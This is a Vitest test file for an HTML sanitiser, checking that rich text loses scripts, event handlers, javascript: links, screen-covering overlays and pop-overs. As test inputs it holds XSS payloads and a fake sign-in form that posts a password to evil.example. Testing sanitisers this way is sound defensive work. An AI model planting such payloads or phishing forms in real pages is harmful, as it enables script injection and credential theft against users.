// @vitest-environment jsdom
// The sanitiser needs a standards-true DOM, so this file runs under jsdom; Chromium checks
// it again in the end-to-end tests.
import { describe, expect, it } from 'vitest'
import { IMG_STYLE, VIDEO_STYLE, dropLocalPictures, sanitizeRichText } from './richText'

describe('sanitizeRichText', () => {
  it.each([
    ['a script', '<p>a</p><script>window.hit = 1</script>', '<p>a</p>'],
    ['an event attribute', '<p onclick="hit()">b</p>', '<p>b</p>'],
    ['a javascript: link', '<a href="javascript:hit()">c</a>', '<a>c</a>'],
    ['an iframe', '<iframe src="https://x.example"></iframe><p>d</p>', '<p>d</p>'],
  ])('removes %s', (_label, html, expected) => {
    expect(sanitizeRichText(html, { mediaStyles: false })).toBe(expected)
  })

  it('keeps pictures, videos and links, then fits the media to the screen', () => {
    const out = sanitizeRichText('<p><img src="a.png" onerror="hit()"><video src="v.mp4" controls></video><a href="https://p.example/x">x</a></p>')
    expect(out).toBe(`<p><img src="a.png" style="${IMG_STYLE}"><video src="v.mp4" controls="" style="${VIDEO_STYLE}"></video><a href="https://p.example/x">x</a></p>`)
  })

  it('answers an empty text for anything that is not a text', () => {
    expect(sanitizeRichText(undefined as unknown as string)).toBe('')
  })
})

describe('hostile bodies', () => {
  /** Parses the output again, as the page does when it shows it. */
  function parsed(html: string): HTMLElement {
    const box = document.createElement('div')
    box.innerHTML = html
    return box
  }

  it.each([
    ['a full-screen overlay', '<div style="position:fixed; inset:0; z-index:99999; background:#fff">请重新登录</div>', '<div style="background: rgb(255, 255, 255)">请重新登录</div>'],
    ['an element moved over the page', '<p style="position:absolute;top:0;left:0;transform:translateY(-100px);color:red;float:right">x</p>', '<p style="color: red">x</p>'],
    ['a style that only keeps the flow', '<span style="color:#f00;font-weight:bold">y</span>', '<span style="color: rgb(255, 0, 0); font-weight: bold">y</span>'],
    ['a sign-in look-alike form', '<form action="https://evil.example/steal"><input name="user"><input type="password" name="pass"><button>登录</button></form><p>z</p>', '登录<p>z</p>'],
    ['choices and a text area', '<select><option>a</option></select><textarea>t</textarea><label>l</label>', 'atl'],
    ['a style sheet', '<style>body{display:none}</style><p>w</p>', '<p>w</p>'],
  ])('removes %s', (_label, html, expected) => {
    expect(sanitizeRichText(html, { mediaStyles: false })).toBe(expected)
  })

  it.each([
    ['a pop-over laid over the whole screen', '<div popover="manual" style="display:block; background:#fff">请重新登录</div>', '<div style="display: block; background: rgb(255, 255, 255)">请重新登录</div>'],
    ['a bare pop-over', '<p popover>x</p>', '<p>x</p>'],
    ['a pop-over trigger', '<a href="#p" popovertarget="p" popovertargetaction="show">打开</a>', '<a href="#p">打开</a>'],
    ['a command trigger', '<div commandfor="d" command="show-modal">c</div>', '<div>c</div>'],
    ['a video that floats over other apps', '<video src="v.mp4" controls autopictureinpicture></video>', '<video src="v.mp4" controls=""></video>'],
    ['an open dialog', '<dialog open>对话框</dialog><p>t</p>', '对话框<p>t</p>'],
    ['a class of the kit\'s overlay', '<div class="van-overlay van-popup--center">遮罩</div>', '<div>遮罩</div>'],
    ['the id of the start screen', '<div id="splash">白屏</div>', '<div id="user-content-splash">白屏</div>'],
    ['a name the app uses', '<a name="app" href="#app">锚点</a>', '<a href="#app" name="user-content-app">锚点</a>'],
  ])('lifts nothing out of its box: %s', (_label, html, expected) => {
    expect(sanitizeRichText(html, { mediaStyles: false })).toBe(expected)
  })

  it.each([
    ['an open details block', '<details open=""><summary>摘要</summary>正文</details>'],
    ['a hidden paragraph', '<p hidden="">隐藏</p>'],
    ['an aligned table', '<table align="center"><tbody><tr><td>格</td></tr></tbody></table>'],
  ])('keeps what stays in its box: %s', (_label, html) => {
    expect(sanitizeRichText(html, { mediaStyles: false })).toBe(html)
  })

  it('keeps the presentational markup', () => {
    const html = '<h3>条款</h3><ol><li>一</li></ol><table><tbody><tr><td>格</td></tr></tbody></table><a href="https://p.example/x">链接</a>'
    expect(sanitizeRichText(html, { mediaStyles: false })).toBe(html)
  })

  it('a picture whose text names a tag gains no live handler when shown', () => {
    const out = sanitizeRichText('<img src=x alt="<img onerror=alert(1)//">')
    const box = parsed(out)
    expect(box.querySelectorAll('img')).toHaveLength(1)
    expect(box.querySelector('[onerror]')).toBeNull()
    expect(box.querySelector('img')!.getAttribute('alt')).toBe('<img onerror=alert(1)//')
    expect(box.querySelector('img')!.getAttribute('style')).toBe(IMG_STYLE)
  })

  it('the fitted style replaces a picture\'s own, so it cannot be used to lift it out', () => {
    const box = parsed(sanitizeRichText('<img src="a.png" style="position:fixed;inset:0;z-index:9"><video src="v.mp4" style="position:fixed"></video>'))
    expect(box.querySelector('img')!.getAttribute('style')).toBe(IMG_STYLE)
    expect(box.querySelector('video')!.getAttribute('style')).toBe(VIDEO_STYLE)
  })

  it('without fitting, a picture keeps only its in-flow style', () => {
    expect(sanitizeRichText('<img src="a.png" style="position:fixed;width:10px">', { mediaStyles: false })).toBe('<img src="a.png" style="width: 10px">')
  })
})

describe('pasted pictures', () => {
  it.each([
    ['<p>a<img src="https://x.example/p.png">b</p>', '<p>a<img src="https://x.example/p.png">b</p>'],
    ['<p><img src="HTTP://x.example/p.png"></p>', '<p><img src="HTTP://x.example/p.png"></p>'],
    ['<p>a<img src="data:image/png;base64,AAAA">b</p>', '<p>ab</p>'],
    ['<p><img src="file:///C:/shot.png"><img src="blob:https://x/1"><img src="/upload/p.png"><img></p>', '<p></p>'],
    ['<p>纯文字</p>', '<p>纯文字</p>'],
  ])('%s keeps only web addresses', (html, kept) => {
    expect(dropLocalPictures(html)).toBe(kept)
  })
})
